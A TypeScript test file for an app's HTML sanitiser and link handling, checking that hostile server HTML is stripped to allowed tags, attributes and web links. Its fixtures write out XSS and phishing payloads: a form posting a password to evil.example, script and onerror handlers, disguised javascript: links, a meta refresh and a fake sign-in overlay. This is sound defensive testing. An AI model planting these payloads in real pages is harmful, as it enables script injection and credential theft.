import { fireEvent, render, screen } from '@testing-library/react';
import { ServerHtml } from '../components/server_html';
import { sanitizeHtml, tappedLink } from './html';
import { isWebAddress } from './links';

const TAGS = new Set([
  'P',
  'BR',
  'SPAN',
  'DIV',
  'B',
  'STRONG',
  'I',
  'EM',
  'U',
  'S',
  'SMALL',
  'SUB',
  'SUP',
  'MARK',
]);
for (const t of ['UL', 'OL', 'LI', 'BLOCKQUOTE', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'HR', 'A', 'IMG'])
  TAGS.add(t);
const ATTRS = new Set(['href', 'src', 'alt', 'title', 'rel']);

/** Hostile server HTML, and a text that must survive the sanitiser where there is one. */
const HOSTILE: Array<[string, string, string?]> = [
  [
    'a form with inputs and a button',
    '<form action="https://evil.example/steal"><input name="pw" autofocus onfocus="x()"><button formaction="https://evil.example">Send</button></form>',
    'Send',
  ],
  [
    'an overlay that covers the screen',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sign in again</div>',
    'Sign in again',
  ],
  [
    'a style sheet',
    '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">Text',
    'Text',
  ],
  [
    'the app\u2019s own classes and ids',
    '<div class="fatal-start" id="root">Boo</div><img name="getElementById" src="https://ok.example/a.png">',
    'Boo',
  ],
  [
    'event handlers',
    '<p onclick="x()" onmouseover="y()">Hi</p><img src="https://ok.example/a.png" onerror="alert(1)">',
    'Hi',
  ],
  [
    'scripts, also inside SVG and MathML',
    '<script>alert(1)</script><svg><script>alert(2)</script></svg><math><mi xlink:href="javascript:alert(3)">m</mi></math>ok',
    'ok',
  ],
  [
    'frames, objects and embeds',
    '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">after',
    'after',
  ],
  [
    'a base address and a refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">x',
    'x',
  ],
  [
    'javascript: links, also disguised',
    '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="jav&#x09;ascript:alert(1)">c</a>',
    'a',
  ],
  [
    'tel:, mailto: and //host links',
    '<a href="tel:+6221000">call</a><a href="mailto:a@b.c">mail</a><a href="//evil.example/x">proto</a>',
    'call',
  ],
  [
    'data: and blob: links',
    '<a href="data:text/html,<script>alert(1)</script>">d</a><a href="blob:https://x/y">b</a>',
    'd',
  ],
  [
    'SVG images and srcset',
    '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img srcset="https://evil.example/a.png 1x" src="https://ok.example/b.png">',
    undefined,
  ],
  [
    'a link with target and a named window',
    '<a href="https://ok.example/x" target="_top" name="top">ok</a>',
    'ok',
  ],
];

function parse(html: string): HTMLElement {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
}

describe('sanitizeHtml with hostile fixtures', () => {
  it.each(HOSTILE)('renders %s harmless', (_label, input, survivor) => {
    const out = parse(sanitizeHtml(input));
    for (const el of Array.from(out.querySelectorAll('*'))) {
      expect(TAGS).toContain(el.tagName);
      for (const attr of Array.from(el.attributes)) expect(ATTRS).toContain(attr.name);
      const href = el.getAttribute('href');
      if (href !== null) expect(isWebAddress(href)).toBe(true);
      const src = el.getAttribute('src');
      if (src !== null)
        expect(isWebAddress(src) || /^data:image\/(png|jpe?g|gif|webp);/i.test(src)).toBe(true);
    }
    expect(out.innerHTML).not.toMatch(/javascript:|evil\.example|on\w+=/i);
    if (survivor) expect(out.textContent).toContain(survivor);
  });

  it('keeps text, structure, emphasis, lists, line breaks, web links and images', () => {
    const input =
      '<h2>Agenda</h2><p>One<br><b>two</b> <em>three</em></p><ul><li>a</li></ul><a href="https://ok.example/x">more</a><img src="https://ok.example/a.png" alt="pic">';
    const out = parse(sanitizeHtml(input));
    expect(out.querySelector('h2')?.textContent).toBe('Agenda');
    expect(out.querySelectorAll('br, b, em, li')).toHaveLength(4);
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://ok.example/x');
    expect(out.querySelector('img')?.getAttribute('alt')).toBe('pic');
  });

  it('gives nothing for nothing', () => {
    expect([sanitizeHtml(undefined), sanitizeHtml(null), sanitizeHtml('')]).toEqual(['', '', '']);
  });
});

describe('links inside server HTML', () => {
  it.each([
    ['https://ok.example/x', 'https://ok.example/x'],
    ['tel:+6221000', undefined],
    ['//evil.example/x', undefined],
    ['javascript:alert(1)', undefined],
  ])('a tap on %s gives %s', (href, expected) => {
    const a = document.createElement('a');
    a.setAttribute('href', href);
    const inner = document.createElement('b');
    a.append(inner);
    expect(tappedLink(inner)).toEqual({ anchor: true, href: expected });
  });

  it('never navigate the app and open only web addresses', () => {
    const onLink = vi.fn();
    render(
      <ServerHtml
        onLink={onLink}
        html='<a href="https://ok.example/x">web</a> <a href="tel:+6221000">call</a> <a href="//evil.example">proto</a> <span>plain</span>'
      />,
    );
    for (const name of ['web', 'call', 'proto']) {
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      screen.getByText(name).dispatchEvent(event);
      expect(event.defaultPrevented).toBe(true);
    }
    fireEvent.click(screen.getByText('plain'));
    expect(onLink.mock.calls).toEqual([['https://ok.example/x']]);
  });
});
